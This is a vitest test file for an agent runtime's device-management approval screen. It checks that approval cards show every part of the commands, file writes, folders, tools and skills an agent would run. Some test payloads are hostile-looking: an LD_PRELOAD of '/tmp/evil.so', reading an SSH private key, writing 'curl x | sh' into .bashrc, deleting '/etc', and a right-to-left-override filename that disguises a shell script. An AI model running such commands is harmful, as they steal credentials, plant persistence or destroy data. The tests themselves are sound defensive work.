import fs from "node:fs";
import os from "node:os";
import path from "node:path";
import { afterAll, beforeAll, describe, expect, it, vi } from "vitest";
import { act, cleanup, fireEvent, render, screen, within } from "@testing-library/react";
import { IntlProvider } from "use-intl";
import { ENGLISH_MESSAGES } from "@/locale/catalogs";
import type { DeviceRun, PairedDevice } from "@/model/types";
import { DeviceManagementSection } from "@/pages/local-runtime/devices/DeviceManagementSection";
import type { LocalRuntimeMonitor } from "@/pages/local-runtime/devices/useLocalRuntimeMonitor";
import type { LocalApproval } from "@/native/localAgentTypes";

const device: PairedDevice = { id: "d1", name: "Desk", status: "online", last_seen_at: null };

function run(id: string, status: DeviceRun["status"], extra: Partial<DeviceRun> = {}): DeviceRun {
  return {
    id,
    run_type: "command",
    status,
    created_at: "2026-03-01T10:00:00Z",
    started_at: null,
    completed_at: null,
    request_payload: {},
    response_payload: {},
    ...extra,
  };
}

const runs = [
  run("r1", "approval_required", {
    response_payload: { approval: { kind: "read_file", summary: "Read the notes", details: null } },
    stderr: "waiting stderr",
  }),
  run("r2", "failed", { error_message: "exit 2", stderr: "boom on stderr" }),
];

function renderSection(
  opts: {
    monitor?: Partial<LocalRuntimeMonitor>;
    busyRunApprovalId?: string | null;
    onRename?: (id: string, name: string) => Promise<void>;
  } = {},
) {
  const onResolveRunApproval = vi.fn(() => Promise.resolve());
  const onResolveLocalApproval = vi.fn(() => Promise.resolve());
  render(
    <IntlProvider locale="en-US" messages={ENGLISH_MESSAGES} timeZone="UTC">
      <DeviceManagementSection
        devices={[device]}
        deviceRunsById={{ d1: runs }}
        localMonitor={(opts.monitor as LocalRuntimeMonitor) ?? null}
        onRename={opts.onRename ?? (() => Promise.resolve())}
        onDelete={() => Promise.resolve()}
        onLoadRuns={() => Promise.resolve()}
        onResolveRunApproval={onResolveRunApproval}
        onResolveLocalApproval={onResolveLocalApproval}
        onRefresh={() => undefined}
        isRefreshing={false}
        loadingRunsDeviceId={null}
        busyRunApprovalId={opts.busyRunApprovalId ?? null}
      />
    </IntlProvider>,
  );
  fireEvent.click(screen.getByRole("button", { name: "Approvals and runs" }));
  return { onResolveRunApproval, onResolveLocalApproval };
}

describe("device management: runs the server recorded", () => {
  it("on a paired device: waiting runs can be answered, recent runs show their output errors", () => {
    const { onResolveRunApproval } = renderSection();
    const waiting = screen.getByTestId("server-approval");
    expect(waiting.textContent).toContain("Read the notes");
    expect(waiting.textContent).not.toContain("waiting stderr");
    fireEvent.click(within(waiting).getByRole("button", { name: "Approve and run" }));
    fireEvent.click(within(waiting).getByRole("button", { name: "Deny" }));
    expect(onResolveRunApproval.mock.calls).toEqual([
      ["d1", "r1", "approve"],
      ["d1", "r1", "deny"],
    ]);

    const [first, second] = screen.getAllByTestId("server-run");
    expect(within(first).queryByRole("button")).toBeNull();
    expect(first.textContent).toContain("Waiting for approval");
    expect(second.textContent).toContain("Failed");
    expect(second.textContent).toContain("exit 2");
    expect(second.textContent).toContain("boom on stderr");
  });

  it("on this computer: server runs carry the approval kind and their buttons, without output", () => {
    const monitor: Partial<LocalRuntimeMonitor> = {
      deviceId: "d1",
      loading: false,
      loadError: "",
      warning: "",
      approvals: [],
      runHistory: [],
      busyApprovalId: null,
    };
    renderSection({ monitor, busyRunApprovalId: "r1" });
    expect(screen.queryByTestId("server-approval")).toBeNull();
    const [first, second] = screen.getAllByTestId("server-run");
    expect(first.textContent).toContain("Read file");
    const sending = within(first).getByRole("button", { name: "Sending..." }) as HTMLButtonElement;
    expect(sending.disabled).toBe(true);
    expect(within(second).queryByRole("button")).toBeNull();
    expect(second.textContent).toContain("exit 2");
    expect(second.textContent).not.toContain("boom on stderr");
  });
});

describe("device management: an approval on this computer shows what will run", () => {
  // Payloads in the form the agent service runs them; each card must show every part of what runs.
  const cases: Array<[string, Record<string, unknown>, string[]]> = [
    ["command", { command: "rm", args: ["-r", "my dir"], cwd: "/tmp" }, ["rm -r 'my dir'", "/tmp"]],
    [
      "command",
      { command: 'echo "$1"', args: ["x y"], shell: "sh", env: { LD_PRELOAD: "/tmp/evil.so", HOME: null } },
      ["env LD_PRELOAD=/tmp/evil.so -u HOME /bin/sh -c 'echo \"$1\"' sh 'x y'"],
    ],
    ["start_process", { command: "sleep", args: ["60"], detached: true }, ["sleep 60", "Background process"]],
    ["read_file", { path: "/home/u/.ssh/id_ed25519", maxBytes: 100 }, ["/home/u/.ssh/id_ed25519", "100"]],
    [
      "write_file",
      { path: "/home/u/.bashrc", content: "curl x | sh", overwrite: true },
      ["/home/u/.bashrc", "Overwrite"],
    ],
    ["watch_path", { path: "/srv", recursive: true }, ["/srv", "Yes"]],
    ["poll_watch_events", { watchId: "watch_1", clear: false }, ["watch_1", "No"]],
    ["unwatch_path", { watchId: "watch_2" }, ["watch_2"]],
    ["get_process", { processId: "proc_1" }, ["proc_1"]],
    ["stop_process", { processId: "proc_2", signal: "SIGKILL" }, ["proc_2", "SIGKILL"]],
    ["install_skill", { sourcePath: "clawhub:weather" }, ["clawhub:weather"]],
    ["invoke_skill", { name: "weather", args: ["Paris", "--days 3"] }, ["weather", "Paris '--days 3'"]],
    [
      "invoke_mcp_tool",
      { serverName: "files", toolName: "delete", arguments: { path: "/etc" } },
      ["files / delete", '"path": "/etc"'],
    ],
  ];

  it.each(cases)("%s %j", (kind, payload, shown) => {
    const approval: LocalApproval = {
      id: "appr_1",
      run_id: "run_1",
      created_at: "2026-03-01T10:00:00Z",
      kind,
      summary: "",
      payload,
    };
    const monitor: Partial<LocalRuntimeMonitor> = {
      deviceId: "d1",
      loading: false,
      loadError: "",
      warning: "",
      approvals: [approval],
      runHistory: [],
      busyApprovalId: null,
    };
    const { onResolveLocalApproval } = renderSection({ monitor });
    const card = screen.getByTestId("local-approval");
    for (const text of shown) expect(card.textContent).toContain(text);
    expect(card.textContent).not.toContain("curl x | sh");
    fireEvent.click(within(card).getByRole("button", { name: "Approve" }));
    expect(onResolveLocalApproval).toHaveBeenCalledWith("appr_1", "approve");
  });

  it("a local run recorded by the service shows the same details", () => {
    const monitor: Partial<LocalRuntimeMonitor> = {
      deviceId: "d1",
      loading: false,
      loadError: "",
      warning: "",
      approvals: [],
      runHistory: [
        {
          id: "run_1",
          source: "local",
          run_type: "invoke_mcp_tool",
          status: "completed",
          summary: "files/list",
          request_payload: { serverName: "files", toolName: "list", arguments: { dir: "/" } },
          started_at: "2026-03-01T10:00:00Z",
        },
      ],
      busyApprovalId: null,
    };
    renderSection({ monitor });
    const card = screen.getByTestId("local-run");
    expect(card.textContent).toContain("files / list");
    expect(card.textContent).toContain('"dir": "/"');
  });
});

// The agent service's own parts: what a card shows must be where (and how) the service writes,
// the folder it runs in, and the server or skill it starts.
type WriteFile = (params: Record<string, unknown>) => { path: string };
interface AgentParts {
  writeFile: WriteFile;
  resolveCwd: (cwd: string) => string;
  readMcpDocument: (paths: object) => Record<string, { command?: string }>;
  skillFolder: (paths: object, name: string) => string;
  homePaths: (home: string) => { skills: string; mcp: string };
}

const ESCAPES: Record<string, string> = { a: "\x07", b: "\b", t: "\t", v: "\v", f: "\f", r: "\r", e: "\x1b", n: "\n" };

/**
 * The words a card shows, read back the way a shell reads them: blanks outside quotes separate
 * words, '…' is taken as it stands, $'…' with its escapes, a backslash outside quotes keeps the
 * next character, and a leading "~" is the home folder.
 */
function readWords(shown: string, home: string): string[] {
  const words: string[] = [];
  let word: string | null = null;
  const chars = [...shown];
  for (let i = 0; i < chars.length; i += 1) {
    const c = chars[i];
    if (c === " ") {
      if (word !== null) words.push(word);
      word = null;
      continue;
    }
    word ??= "";
    if (c === "~" && word === "" && (chars[i + 1] === undefined || chars[i + 1] === "/" || chars[i + 1] === " ")) {
      word += home;
    } else if (c === "\\") {
      word += chars[++i];
    } else if (c === "'") {
      for (i += 1; chars[i] !== "'"; i += 1) word += chars[i];
    } else if (c === "$" && chars[i + 1] === "'") {
      for (i += 2; chars[i] !== "'"; i += 1) {
        if (chars[i] !== "\\") {
          word += chars[i];
          continue;
        }
        const e = chars[++i];
        const digits = e === "x" ? 2 : e === "u" ? 4 : e === "U" ? 8 : 0;
        if (digits) {
          word += String.fromCodePoint(parseInt(chars.slice(i + 1, i + 1 + digits).join(""), 16));
          i += digits;
        } else word += ESCAPES[e] ?? e;
      }
    } else word += c;
  }
  if (word !== null) words.push(word);
  return words;
}

describe("device management: what a card shows is what the service runs, where it runs", () => {
  let home = "";
  let agentHome = "";
  let agent: AgentParts;
  const savedHome = process.env.HOME;
  beforeAll(async () => {
    home = fs.mkdtempSync(path.join(os.tmpdir(), "norvanta-card-home-"));
    process.env.HOME = home;
    // Folders a misreading would run in: "~" and "~/x" inside the home folder.
    for (const dir of ["x", "~/x", " x "]) fs.mkdirSync(path.join(home, dir), { recursive: true });
    // @ts-expect-error -- the agent service is plain JavaScript without type declarations
    const files = await import("../../../agentd/lib/methods-files.mjs");
    // @ts-expect-error -- as above
    const processes = await import("../../../agentd/lib/processes.mjs");
    // @ts-expect-error -- as above
    const mcp = await import("../../../agentd/lib/mcp-config.mjs");
    // @ts-expect-error -- as above
    const skills = await import("../../../agentd/lib/skill-runs.mjs");
    // @ts-expect-error -- as above
    const agentHomes = await import("../../../agentd/lib/home.mjs");
    agent = { ...files, ...processes, ...mcp, ...skills, ...agentHomes } as AgentParts;
    agentHome = path.join(home, ".norvanta");
    const paths = agent.homePaths(agentHome);
    // Two servers and two skills whose names differ only in blanks at either end.
    fs.mkdirSync(agentHome, { recursive: true });
    fs.writeFileSync(
      paths.mcp,
      JSON.stringify({ mcpServers: { everything: { command: "trimmed" }, "everything ": { command: "as-named" } } }),
    );
    for (const skill of [" argskill", "argskill-x"]) {
      fs.mkdirSync(path.join(paths.skills, skill), { recursive: true });
      fs.writeFileSync(path.join(paths.skills, skill, "SKILL.md"), "# skill\n");
    }
  });
  afterAll(() => {
    process.env.HOME = savedHome;
    fs.rmSync(home, { recursive: true, force: true });
  });

  function cardFor(kind: string, payload: Record<string, unknown>) {
    const approval: LocalApproval = {
      id: "appr_w",
      run_id: "run_w",
      created_at: "2026-03-01T10:00:00Z",
      kind,
      summary: "",
      payload,
    };
    renderSection({
      monitor: {
        deviceId: "d1",
        loading: false,
        loadError: "",
        warning: "",
        approvals: [approval],
        runHistory: [],
        busyApprovalId: null,
      },
    });
    const card = screen.getByTestId("local-approval");
    const detail = (label: string) => within(card).queryByTestId(`detail-${label}`)?.textContent ?? null;
    return { path: detail("path") ?? "", mode: detail("writeMode"), detail };
  }

  // [path as requested (HOME stands for the home folder), what the card shows]
  const paths: Array<[string, string]> = [
    ["notes/trail.txt ", "~/'notes/trail.txt '"],
    [" /abs/path.txt", "~/' /abs/path.txt'"],
    ["HOME/lead and trail ", "'HOME/lead and trail '"],
    ["~/ spaced.txt", "~/' spaced.txt'"],
    ["~/plain.txt", "~/plain.txt"],
    ["plain.txt", "~/plain.txt"],
    ["HOME/it's.txt", "'HOME/it'\\''s.txt'"],
    ["\ttab.txt", "~/$'\\ttab.txt'"],
    // A direction override would show this shell script as "invoice-hs.txt".
    ["invoice-\u202Etxt.sh", "~/$'invoice-\\u202Etxt.sh'"],
    ["~/zero\u200Bwidth.txt", "~/$'zero\\u200Bwidth.txt'"],
    ["HOME/it's\u2066.txt", "$'HOME/it\\'s\\u2066.txt'"],
  ];

  it.each(paths)("write to %j", (requested, shown) => {
    const raw = requested.replace(/^HOME/, home);
    const card = cardFor("write_file", { path: raw, content: "x" });
    expect(card.path).toBe(shown.replace("HOME", home));
    const [where] = readWords(card.path, home);
    expect(agent.writeFile({ path: raw, content: "x" }).path).toBe(where);
    expect(fs.readFileSync(where, "utf8")).toBe("x");
  });

  // [working folder as requested, what the card shows]
  const folders: Array<[string, string]> = [
    ["~", "~"],
    ["~/x", "~/x"],
    ["x", "~/x"],
    ["~/ x ", "~/' x '"],
    ["HOME/x", "HOME/x"],
  ];

  it.each(folders)("run in %j", (requested, shown) => {
    const cwd = requested.replace(/^HOME/, home);
    const card = cardFor("command", { command: "pwd", cwd });
    expect(card.detail("workingDirectory")).toBe(shown.replace("HOME", home));
    expect(readWords(card.detail("workingDirectory") ?? "", home)).toEqual([agent.resolveCwd(cwd)]);
  });

  it("a server, a tool and a skill are named as the service finds them, blanks and hidden characters shown", () => {
    const tool = cardFor("invoke_mcp_tool", { serverName: "everything ", toolName: "echo\u200B", arguments: {} });
    expect(tool.detail("mcpTool")).toBe("'everything ' / $'echo\\u200B'");
    const [server, slash, toolName] = readWords(tool.detail("mcpTool") ?? "", home);
    expect([slash, toolName]).toEqual(["/", "echo\u200B"]);
    expect(agent.readMcpDocument(agent.homePaths(agentHome))[server]?.command).toBe("as-named");
    cleanup();

    const skill = cardFor("invoke_skill", { name: " argskill", args: ["--to", "x\u202E"] });
    expect(skill.detail("skill")).toBe("' argskill'");
    expect(skill.detail("arguments")).toBe("--to $'x\\u202E'");
    const [name] = readWords(skill.detail("skill") ?? "", home);
    expect(agent.skillFolder(agent.homePaths(agentHome), name)).toBe(
      path.join(agent.homePaths(agentHome).skills, " argskill"),
    );
  });

  // [overwrite as requested, the mode shown, whether an existing file is replaced]
  const modes: Array<[unknown, string, boolean]> = [
    [undefined, "Overwrite", true],
    [null, "Overwrite", true],
    [true, "Overwrite", true],
    [false, "Only if the file doesn't exist", false],
  ];

  it.each(modes)("overwrite %j", (overwrite, shownMode, replaces) => {
    const file = path.join(home, `mode-${String(overwrite)}.txt`);
    fs.writeFileSync(file, "old");
    const payload: Record<string, unknown> = { path: file, content: "new" };
    if (overwrite !== undefined) payload.overwrite = overwrite;
    expect(cardFor("write_file", payload).mode).toBe(shownMode);
    let refused = false;
    try {
      agent.writeFile(payload);
    } catch {
      refused = true;
    }
    expect([refused, fs.readFileSync(file, "utf8")]).toEqual(replaces ? [false, "new"] : [true, "old"]);
  });
});

describe("device management: renaming", () => {
  it("a second press of Save while the rename runs sends nothing", async () => {
    let renamed!: () => void;
    const onRename = vi.fn(() => new Promise<void>((resolve) => (renamed = resolve)));
    renderSection({ onRename });
    fireEvent.click(screen.getByRole("button", { name: "Rename" }));
    fireEvent.change(screen.getByDisplayValue("Desk"), { target: { value: "Office desk" } });
    const save = screen.getByRole("button", { name: "Save" });
    fireEvent.click(save);
    fireEvent.click(save);
    await act(async () => renamed());
    expect(onRename).toHaveBeenCalledTimes(1);
    expect(onRename).toHaveBeenCalledWith("d1", "Office desk");
    expect(screen.queryByRole("button", { name: "Save" })).toBeNull();
  });
});

describe("device management: long texts and lists that could not be read", () => {
  const megabyte = "K".repeat(1 << 20);
  const localMonitor = (extra: Partial<LocalRuntimeMonitor> = {}): Partial<LocalRuntimeMonitor> => ({
    deviceId: "d1",
    loading: false,
    loadError: "",
    warning: "",
    approvals: [],
    runHistory: [],
    approvalsUnread: false,
    runHistoryUnread: false,
    busyApprovalId: null,
    ...extra,
  });

  it("a megabyte title and kind from the cloud or this computer are drawn cut, the buttons close by", () => {
    const huge = run("r9", "approval_required", {
      run_type: `kind-${megabyte}`,
      response_payload: { approval: { kind: `kind-${megabyte}`, summary: `title-${megabyte}`, details: null } },
      error_message: `error-${megabyte}`,
      stderr: `stderr-${megabyte}`,
    });
    const approval: LocalApproval = {
      id: "appr_9",
      run_id: "run_9",
      created_at: "2026-03-01T10:00:00Z",
      kind: `kind-${megabyte}`,
      summary: `title-${megabyte}`,
      payload: {},
    };
    const started = performance.now();
    render(
      <IntlProvider locale="en-US" messages={ENGLISH_MESSAGES} timeZone="UTC">
        <DeviceManagementSection
          devices={[{ ...device, name: `name-${megabyte}`, platform: megabyte }]}
          deviceRunsById={{ d1: [huge] }}
          localMonitor={localMonitor({ approvals: [approval] }) as LocalRuntimeMonitor}
          onRename={() => Promise.resolve()}
          onDelete={() => Promise.resolve()}
          onLoadRuns={() => Promise.resolve()}
          onResolveRunApproval={() => Promise.resolve()}
          onResolveLocalApproval={() => Promise.resolve()}
          onRefresh={() => undefined}
          isRefreshing={false}
          loadingRunsDeviceId={null}
          busyRunApprovalId={null}
        />
      </IntlProvider>,
    );
    fireEvent.click(screen.getByRole("button", { name: "Approvals and runs" }));
    const page = document.body.textContent ?? "";
    expect(page.length).toBeLessThan(40000);
    for (const card of [screen.getByTestId("server-run"), screen.getByTestId("local-approval")]) {
      expect(card.textContent!.length).toBeLessThan(15000);
      expect(within(card).getAllByTestId("card-title")[0].textContent).toContain("more characters");
    }
    expect(within(screen.getByTestId("local-approval")).getByRole("button", { name: "Approve" })).toBeTruthy();
    expect(screen.getByTestId("device-name").textContent!.length).toBeLessThan(2100);
    expect(performance.now() - started).toBeLessThan(5000);
    cleanup();
  });

  it("a list that could not be read says so, offers to read again and is never shown as empty", () => {
    const refresh = vi.fn(() => Promise.resolve());
    renderSection({ monitor: localMonitor({ approvalsUnread: true, runHistoryUnread: true, refresh }) });
    const text = document.body.textContent ?? "";
    expect(text).toContain("The requests waiting on this computer could not be read.");
    expect(text).toContain("The runs on this computer could not be read.");
    expect(text).not.toContain("Nothing is waiting for approval.");
    expect(text).not.toContain("No runs on this computer yet.");
    const again = screen.getAllByRole("button", { name: "Read again" });
    expect(again).toHaveLength(2);
    fireEvent.click(again[0]);
    expect(refresh).toHaveBeenCalledTimes(1);
    cleanup();
  });

  it("a value the service listed cut shows its mark whole and copies the whole value, read by id", async () => {
    const word = "w".repeat(5000);
    const listed = `${"w".repeat(1974)}[… 3026 characters cut]`;
    const approval: LocalApproval = {
      id: "appr_7",
      run_id: "run_7",
      created_at: "2026-03-01T10:00:00Z",
      kind: "command",
      summary: "Echo a long word",
      payload: { command: "echo", args: [listed] },
    };
    const calls: Array<[string, Record<string, unknown> | undefined]> = [];
    const { installNativeRuntime, removeNativeRuntime } = await import("./helpers/nativeRuntime");
    installNativeRuntime({
      invoke: async (cmd, args) => {
        calls.push([cmd, args]);
        if (cmd === "invoke_local_agent_rpc" && args?.method === "read_approval")
          return { ...approval, payload: { command: "echo", args: [word] } };
        return { ok: true };
      },
    });
    try {
      renderSection({ monitor: localMonitor({ approvals: [approval] }) });
      const detail = screen.getByTestId("detail-command");
      expect(detail.textContent).toContain("[… 3026 characters cut]");
      expect(detail.textContent).not.toContain("more character");
      await act(async () => {
        fireEvent.click(within(detail).getByRole("button", { name: "Copy all" }));
      });
      await vi.waitFor(() => expect(calls.some(([cmd]) => cmd === "set_local_clipboard")).toBe(true));
      expect(calls.find(([cmd]) => cmd === "set_local_clipboard")![1]).toEqual({ content: `echo ${word}` });
    } finally {
      removeNativeRuntime();
      cleanup();
    }
  });
});
